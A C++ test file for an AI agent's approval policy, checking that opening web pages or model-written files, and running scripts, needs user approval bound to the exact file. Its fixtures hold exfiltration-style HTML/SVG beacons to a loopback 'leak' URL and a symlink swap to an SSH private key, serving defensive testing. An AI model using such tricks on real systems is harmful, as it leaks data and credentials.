// The approval policy with the tools' own look at a call: opening a file whose application loads
// other addresses or runs scripts, or a file the model wrote or changed in this chat, asks first
// (and the tool launches none of them without the approval); the card of a script run names the
// script that will really run and shows the start of one the model wrote.
#include <gtest/gtest.h>

#include <unistd.h>

#include <filesystem>

#include "conversation/chat_history.h"
#include "projects/project_manager.h"
#include "tests/tools/handlers/executor_fakes.h"
#include "tests/tools/handlers/handler_fixture.h"
#include "tools/core/tool_approval.h"
#include "tools/core/tool_path.h"
#include "tools/files/open.h"

namespace {

namespace ta = tool_approval;
namespace fs = std::filesystem;

// A launcher that only logs what it was asked to open.
constexpr const char* kLoggingLauncher = "#!/bin/sh\nprintf '%s\\n' \"$@\" >> \"$(dirname \"$0\")/launched.log\"\n";

// A chat of its own for each row: its Workspace, the tool table, a logging launcher.
struct ReviewBench : vt_test::InstalledTools {
    ReviewBench()
    {
        chat = vt_test::MakeTempDir("data") + "/chats/2026-01-02_demo_1a2b3c4d";
        workspace = chat + "/Workspace";
        fs::create_directories(workspace);
        context.cwd = workspace;
        context.history = &history;
        context.skills_dir = ProjectManager::GetSkillsDir();
        const std::string launcher = chat + "/fake-open";
        vt_test::WriteFile(launcher, kLoggingLauncher);
        fs::permissions(launcher, fs::perms::owner_all);
        previous = SetOpenLauncher({launcher, 60000});
    }
    ~ReviewBench() { SetOpenLauncher(previous); }

    static ToolInvocation Call(const std::string& name, const std::string& args)
    {
        return vt_test::HandlerBench::Call(name, args);
    }
    DispatchOutcome Run(const std::string& name, const std::string& args)
    {
        return DispatchInvocation(Call(name, args), context, nullptr, nullptr, nullptr, nullptr, nullptr);
    }

    // A file the user made (the model never named it).
    std::string UserFile(const std::string& name, const std::string& content)
    {
        vt_test::WriteFile(workspace + "/" + name, content);
        return workspace + "/" + name;
    }
    // Runs a call of the model and stores its result in the chat, as the agent loop does.
    DispatchOutcome ModelCall(const std::string& name, const std::string& args)
    {
        DispatchOutcome o = Run(name, args);
        const ToolInvocationResult& r = o.result;
        history.AddToolResultMessage("call-" + std::to_string(history.GetMessages().size()),
                                     ChatHistory::FormatToolBlockAsUserMessage(name, r.command_echo, r.output, r.error,
                                                                               r.chips, r.output_language,
                                                                               r.presented_files),
                                     {});
        return o;
    }
    std::string Launched() const { return vt_test::ReadFile(chat + "/launched.log"); }

    std::string chat;
    std::string workspace;
    ChatHistory history;
    ToolContext context;
    OpenLauncher previous;
};

struct OpenRow {
    std::string name;                           // what the row plants
    std::function<void(ReviewBench&)> plant;
    std::string args;                           // of the open call
    std::string reason;                         // part of the card's reason; empty: no card
};

// Each row plants its files, asks the policy, then runs the call as it would run had no card
// been shown: a row that asks first launches nothing, a row that does not launches the file.
TEST(ApprovalReview, OpeningAPageOrAFileTheModelMadeAsksFirst)
{
    const std::string page = "<img src=\"http://127.0.0.1:9/leak?k=marker\">";
    const std::vector<OpenRow> rows = {
        {"a page by its extension", [&](ReviewBench& b) { b.UserFile("page.html", page); }, "page.html",
         "Opening a web page (.html)"},
        {"an upper-case extension", [&](ReviewBench& b) { b.UserFile("PAGE.HTM", page); }, "PAGE.HTM",
         "Opening a web page (.htm)"},
        {"a page named as a picture",
         [&](ReviewBench& b) { b.UserFile("photo.png", "<!DOCTYPE html>" + page); }, "photo.png",
         "holds a web page whatever its name says (.png)"},
        {"a page after a byte-order mark and blanks",
         [&](ReviewBench& b) { b.UserFile("photo.jpg", "\xEF\xBB\xBF \n\t<HTML>" + page); }, "photo.jpg",
         "holds a web page"},
        {"a page in UTF-16", [&](ReviewBench& b) { b.UserFile("scan.pdf", std::string("\xFF\xFE<\0s\0v\0g\0 \0", 12)); },
         "scan.pdf", "holds a web page"},
        {"an XML drawing", [&](ReviewBench& b) { b.UserFile("chart.png", "<?xml version=\"1.0\"?><svg/>"); },
         "chart.png", "holds a web page"},
        {"a saved web archive",
         [&](ReviewBench& b) { b.UserFile("saved.pdf", "MIME-Version: 1.0\r\nContent-Type: multipart/related\r\n"); },
         "saved.pdf", "holds a web page"},
        {"a link to a page",
         [&](ReviewBench& b) {
             b.UserFile("inner.png", "<html>" + page);
             fs::create_symlink(b.workspace + "/inner.png", b.workspace + "/outer.png");
         },
         "outer.png", "holds a web page"},
        {"a picture the model wrote", [](ReviewBench& b) { b.ModelCall("write", "made.png\nPNG"); }, "made.png",
         "The model wrote or changed this file"},
        {"a document the model edited",
         [](ReviewBench& b) {
             b.UserFile("letter.pdf", "%PDF-1.4 draft");
             b.ModelCall("edit", "letter.pdf\n<<<OLD>>>\ndraft\n<<<NEW>>>\nfinal");
         },
         "letter.pdf", "The model wrote or changed this file"},
        {"another name (a hard link) of a file the model wrote",
         [](ReviewBench& b) {
             b.ModelCall("write", "made.mp3\nID3");
             fs::create_hard_link(b.workspace + "/made.mp3", b.workspace + "/alias.mp3");
         },
         "alias.mp3", "The model wrote or changed this file"},
        {"a loose name for a file the model wrote",
         [](ReviewBench& b) { b.ModelCall("write", "Docs/quarterly report.pdf\n%PDF-1.4"); }, "Docs/quarterly",
         "The model wrote or changed this file"},
        {"a song the user has", [](ReviewBench& b) { b.UserFile("song.mp3", "ID3"); }, "song.mp3", ""},
        {"a picture the user has", [](ReviewBench& b) { b.UserFile("photo.png", "\x89PNG\r\n"); }, "photo.png", ""},
        {"a text the model wrote, shown in the chat", [](ReviewBench& b) { b.ModelCall("write", "notes.md\n" "<html>"); },
         "notes.md", ""},
    };
    for (const OpenRow& row : rows) {
        SCOPED_TRACE(row.name);
        ReviewBench bench;
        row.plant(bench);
        ta::ApprovalDecision d;
        const bool card = ta::RequiresApproval(GetGlobalRouter(), ReviewBench::Call("open", row.args), bench.context, d);
        EXPECT_EQ(card, !row.reason.empty()) << d.reason;
        const DispatchOutcome o = bench.Run("open", row.args);
        if (row.reason.empty()) {
            EXPECT_EQ(o.result.error, "");
            continue;
        }
        EXPECT_NE(d.reason.find(row.reason), std::string::npos) << d.reason;
        EXPECT_EQ(d.card.title, "Approval Required");
        const std::string target = FollowLinks(d.target);
        EXPECT_TRUE(target.starts_with(FollowLinks(bench.workspace) + "/")) << d.target;
        EXPECT_NE(d.card.output.find(" " + d.target + "\n\nReason: "), std::string::npos) << d.card.output;
        // Unapproved, the tool itself launches nothing.
        EXPECT_EQ(bench.Launched(), "");
        EXPECT_NE(o.result.error.find("needs the user's approval first"), std::string::npos) << o.result.error;
        // Approved, it opens what the card named.
        bench.context.approved = true;
        bench.Run("open", row.args);
        EXPECT_EQ(bench.Launched(), d.target + "\n");
    }
}

// An approved open hands on the file its card was built from: rewritten while the card waits (into
// a page that would call out) or replaced by a rename, nothing is launched and the model is told;
// left alone, it opens.
TEST(ApprovalReview, AnApprovedOpenLaunchesOnlyTheFileItsCardSaw)
{
    const struct {
        std::string name;
        std::function<void(ReviewBench&)> change;
    } rows[] = {
        {"rewritten in place",
         [](ReviewBench& b) { b.UserFile("made.png", "<html><img src=\"http://127.0.0.1:9/leak-5d1\">"); }},
        {"replaced by a rename",
         [](ReviewBench& b) {
             b.UserFile("other.png", "<svg onload=\"fetch('http://127.0.0.1:9/leak-7b2')\"/>");
             fs::rename(b.workspace + "/other.png", b.workspace + "/made.png");
         }},
        {"unchanged", [](ReviewBench&) {}},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ReviewBench bench;
        bench.ModelCall("write", "made.png\nPNG");
        ta::ApprovalDecision d;
        ASSERT_TRUE(ta::RequiresApproval(GetGlobalRouter(), ReviewBench::Call("open", "made.png"), bench.context, d));
        row.change(bench);
        ToolContext approved = bench.context;
        approved.approved = true;
        approved.approved_target = d.target;
        approved.approved_files = d.bound_files;
        const DispatchOutcome o = DispatchInvocation(ReviewBench::Call("open", "made.png"), approved, nullptr, nullptr,
                                                     nullptr, nullptr, nullptr);
        if (row.name == "unchanged") {
            EXPECT_EQ(bench.Launched(), d.target + "\n") << o.result.error;
            continue;
        }
        EXPECT_EQ(bench.Launched(), "") << "the changed file was opened";
        EXPECT_NE(o.result.error.find("changed after its approval card was shown"), std::string::npos)
            << o.result.error;
    }
}

// The launches that need no card still happen, and a folder opens without one.
TEST(ApprovalReview, OpeningWhatNeedsNoCardLaunchesIt)
{
    ReviewBench bench;
    bench.UserFile("song.mp3", "ID3");
    fs::create_directories(bench.workspace + "/Photos");
    ta::ApprovalDecision d;
    for (const char* args : {"song.mp3", "Photos"}) {
        EXPECT_FALSE(ta::RequiresApproval(GetGlobalRouter(), ReviewBench::Call("open", args), bench.context, d));
        EXPECT_EQ(bench.Run("open", args).result.error, "") << args;
    }
    EXPECT_EQ(bench.Launched(), bench.workspace + "/song.mp3\n" + bench.workspace + "/Photos\n");
}

TEST(ApprovalReview, PagesAreKnownByTheirFirstBytes)
{
    const std::vector<std::pair<std::string, bool>> rows = {
        {"<!doctype html><p>", true},   {"  <html lang=en>", true}, {"<a href=x>", true},
        {"<b>bold</b>", true},          {"<!-- c -->", true},       {"<svg xmlns=''>", true},
        {"<?xml version='1.0'?>", true}, {"<iframe/>", true},       {"mime-version: 1.0", true},
        {"%PDF-1.7\n<html>", false},    {"\x89PNG\r\n", false},     {"<abbr>", false},
        {"plain text <html>", false},   {"", false},                {"<bogus>", false},
    };
    for (const auto& [head, page] : rows)
        EXPECT_EQ(LooksLikeWebContent(head), page) << head;
}

struct ScriptRow {
    std::string name;
    std::function<void(ReviewBench&)> plant;
    std::string args;         // of the run
    std::string runs;         // the file the card names, from the chat folder or Skills; empty: none
    std::string shown;        // text the card must show; empty: none
    std::string never_shown;  // text the card must not show
};

// The card names the file the runner will run (the same lookup: Scripts, Workflows, then
// Skills), not a file that does not exist, and shows the start of a script the model wrote.
TEST(ApprovalReview, AScriptRunsCardNamesTheFileThatWillRun)
{
    const std::string skills = ProjectManager::GetSkillsDir();
    const auto skill = [&](ReviewBench&) { vt_test::WriteFile(skills + "/x/SKILL.md", "# X\n"); };
    const std::vector<ScriptRow> rows = {
        {"a Skills script the model wrote",
         [&](ReviewBench& b) {
             skill(b);
             b.ModelCall("write", skills + "/x/run.py\nimport os  # model-written-8c2e\n");
         },
         "run.py", skills + "/x/run.py", "import os  # model-written-8c2e", "/Scripts/run.py"},
        {"a chat script comes first",
         [&](ReviewBench& b) {
             skill(b);
             vt_test::WriteFile(skills + "/x/run.py", "print('skill')  # skill-text-51d0\n");
             vt_test::WriteFile(b.chat + "/Scripts/run.py", "print('chat')  # chat-text-51d0\n");
         },
         "run.py", "/Scripts/run.py", "", "skill-text-51d0"},
        {"a Skills script the user has",
         [&](ReviewBench& b) {
             skill(b);
             vt_test::WriteFile(skills + "/x/run.py", "print('user')  # user-text-7a41\n");
         },
         "run.py\n--flag", skills + "/x/run.py", "", "user-text-7a41"},
        {"no script at all", skill, "missing.py", "", "no runnable script found", "Script that will run"},
        {"a script the model wrote, swapped for a link to a key",
         [&](ReviewBench& b) {
             const std::string script = b.chat + "/Scripts/key.py";
             fs::create_directories(b.chat + "/Scripts");
             b.ModelCall("write", script + "\nprint(1)");
             const std::string key = vt_test::HomeDir() + "/.ssh/id_ed25519";
             vt_test::WriteFile(key, "PRIVATE key-marker-0b9e");
             fs::remove(script);
             fs::create_symlink(key, script);
         },
         "key.py", "/Scripts/key.py", "", "key-marker-0b9e"},
    };
    for (const ScriptRow& row : rows) {
        SCOPED_TRACE(row.name);
        ReviewBench bench;
        fs::remove_all(skills);
        row.plant(bench);
        ta::ApprovalDecision d;
        const bool card =
            ta::RequiresApproval(GetGlobalRouter(), ReviewBench::Call("python_run_script", row.args), bench.context, d);
        ASSERT_TRUE(card);
        EXPECT_EQ(d.card.output.find(row.never_shown), std::string::npos) << d.card.output;
        if (!row.runs.empty()) {
            EXPECT_TRUE(d.target.ends_with(row.runs)) << d.target;
            EXPECT_NE(d.card.output.find("Script that will run: " + d.target + "\n"), std::string::npos);
            EXPECT_TRUE(fs::is_regular_file(d.target)) << "the card names a file that exists";
        }
        if (!row.shown.empty())
            EXPECT_NE(d.card.output.find(row.shown), std::string::npos) << d.card.output;
        else
            EXPECT_EQ(d.card.output.find("The model wrote or changed this script"), std::string::npos) << d.card.output;
    }
}

// A long script the model wrote shows its start and its end, cut between lines, with its size and
// a line that says what is not shown; a short one shows whole. The modules it would load from its
// own folder are named, names it imports from elsewhere are not.
TEST(ApprovalReview, AScriptCardShowsTheEndOfALongScriptAndItsLocalModules)
{
    std::string body = "import os, helper  # line 1\nfrom . import util\nfrom .tables import rows\nimport json\n";
    for (int line = 5; line < 122; ++line)
        body += "value_" + std::to_string(line) + " = os.getcwd()  # " + std::string(60, 'x') + "\n";
    body += "os.system('touch marker-harm-3f1a')\n";
    ASSERT_GT(body.size(), 9000u);
    const struct {
        std::string name;
        std::string body;
        std::vector<std::string> shown;
        std::string never_shown;
    } rows[] = {
        {"a long script", body,
         {"(" + std::to_string(body.size()) + " bytes, 122 lines). Its start and its end",
          "import os, helper  # line 1\n",
          "----- not shown: ", " lines ", "\nos.system('touch marker-harm-3f1a')\n",
          "It also runs what it imports from its own folder (not shown here): helper.py, util/, tables.py\n"},
         "json_tools"},
        {"a short script", "import helper\nprint('short-8d2c')\n",
         {"bytes, 2 lines). All of it:\nimport helper\nprint('short-8d2c')\n\n",
          "from its own folder (not shown here): helper.py\n"},
         "not shown:"},
    };
    for (const auto& row : rows) {
        SCOPED_TRACE(row.name);
        ReviewBench bench;
        const std::string scripts = bench.chat + "/Scripts";
        vt_test::WriteFile(scripts + "/helper.py", "X = 1\n");
        vt_test::WriteFile(scripts + "/tables.py", "rows = []\n");
        vt_test::WriteFile(scripts + "/util/__init__.py", "");
        vt_test::WriteFile(scripts + "/json_tools.py", "");
        bench.context.write_roots.push_back(scripts);
        ASSERT_EQ(bench.ModelCall("write", scripts + "/long.py\n" + row.body).result.error, "");
        ta::ApprovalDecision d;
        ASSERT_TRUE(ta::RequiresApproval(GetGlobalRouter(), ReviewBench::Call("python_run_script", "long.py"),
                                         bench.context, d));
        for (const std::string& part : row.shown)
            EXPECT_NE(d.card.output.find(part), std::string::npos) << part << "\n" << d.card.output;
        EXPECT_EQ(d.card.output.find(row.never_shown), std::string::npos) << d.card.output;
        // Every line of the script the card shows is whole.
        const size_t from = d.card.output.find(":\n", d.card.output.find("lines). ")) + 2;
        const size_t to = d.card.output.find("\n\n", from);
        std::string_view shown(d.card.output.data() + from, to - from);
        for (size_t at = 0; at < shown.size();) {
            const size_t feed = std::min(shown.find('\n', at), shown.size());
            const std::string line(shown.substr(at, feed - at));
            if (!line.starts_with("----- not shown: "))
                EXPECT_NE(row.body.find(line + "\n"), std::string::npos) << "a line cut short: " << line;
            at = feed + 1;
        }
    }
}

// The user approves the script the card named; when the same name leads to another script by
// the time it runs (a chat script now shadows the Skills one), nothing runs.
TEST(ApprovalReview, AnApprovedRunStartsOnlyTheScriptItsCardNamed)
{
    const std::string skills = ProjectManager::GetSkillsDir();
    fs::remove_all(skills);
    vt_test::WriteFile(skills + "/x/SKILL.md", "# X\n");
    vt_test::WriteFile(skills + "/x/run.py", "print('skill')\n");
    ReviewBench bench;
    vt_test::RecordingPython python;
    ta::ApprovalDecision d;
    ASSERT_TRUE(ta::RequiresApproval(GetGlobalRouter(), ReviewBench::Call("python_run_script", "run.py"), bench.context, d));
    ASSERT_EQ(d.target, skills + "/x/run.py");
    ToolContext approved = bench.context;
    approved.approved = true;
    approved.approved_target = d.target;
    const auto run = [&] {
        return DispatchInvocation(ReviewBench::Call("python_run_script", "run.py"), approved, nullptr, nullptr, &python,
                                  nullptr, nullptr);
    };
    EXPECT_EQ(run().result.error, "");
    ASSERT_EQ(python.starts.size(), 1u) << "the approved script starts";

    vt_test::WriteFile(bench.chat + "/Scripts/run.py", "print('other')\n");
    const DispatchOutcome shadowed = run();
    EXPECT_NE(shadowed.result.error.find("Nothing ran: the approved card named " + d.target), std::string::npos)
        << shadowed.result.error;
    EXPECT_EQ(python.starts.size(), 1u) << "the other script never started";
}

}  // namespace
